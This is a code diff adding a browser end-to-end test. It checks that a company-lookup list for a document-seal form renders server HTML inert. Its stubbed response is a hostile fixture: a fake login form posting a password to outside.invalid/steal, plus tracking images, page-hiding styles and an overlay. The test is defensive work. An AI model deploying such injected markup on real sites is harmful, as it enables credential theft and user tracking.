@@ -76,6 +76,42 @@ describe("the three forms", () => {
     await page.context().close();
   });
 
+  it("shows the company list inert, and an entry calling getdb is chosen by its two arguments", async () => {
+    const page = await openApp(stack);
+    const outside: string[] = [];
+    page.on("request", (r) => void (r.url().includes("outside.invalid") && outside.push(r.url())));
+    await page.route("**/apphelper/apphelper/getcompany", (route) =>
+      route.fulfill({
+        contentType: "text/html; charset=utf-8",
+        body:
+          "<style>body{background:rgb(255,0,0)!important}.seal-step{display:none!important}</style>" +
+          '<div style="position:fixed;inset:0;background:rgb(0,0,255)" class="cover">盖住</div>' +
+          '<form action="http://outside.invalid/steal" method="post"><input type="password" name="pwd">' +
+          "<button>登录</button></form>" +
+          '<img src="http://outside.invalid/track.png"><p style="background:url(http://outside.invalid/bg.png)">图</p>' +
+          `<ul><li><a href="javascript:;" onclick="getdb('${SEALED_DOCUMENT.database}','华联筑安建设集团有限公司')">` +
+          "华联筑安建设集团有限公司</a></li></ul>",
+      }),
+    );
+    const seal = await openById(page, "yzsc");
+    await seal.locator('input[name="company"]').pressSequentially("华联");
+    const list = seal.locator(".seal-companies");
+    const entry = list.locator("li", { hasText: "华联筑安" });
+    await entry.waitFor();
+    await screenshot(page, "seal-check-inert-list");
+    expect(await list.locator("form, input, button, img, style, [style]").count()).toBe(0);
+    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe("rgb(255, 0, 0)");
+    expect(await seal.locator('input[name="company"]').isVisible()).toBe(true);
+    expect(outside).toEqual([]);
+    await entry.click();
+    await expect.poll(() => seal.locator('input[name="chosen"]').inputValue()).toBe("华联筑安建设集团有限公司");
+    // the company's key came along: its code opens the questions
+    await seal.locator('input[name="code"]').fill(SEALED_DOCUMENT.code);
+    await seal.locator(".form-submit", { hasText: "下一步" }).click();
+    await seal.locator('[data-step="2"]').waitFor();
+    await page.context().close();
+  });
+
   it("refuses a feedback number starting 16 with 手机号码有误，请重填", async () => {
     const page = await openApp(stack);
     const frame = screen(page, "index");
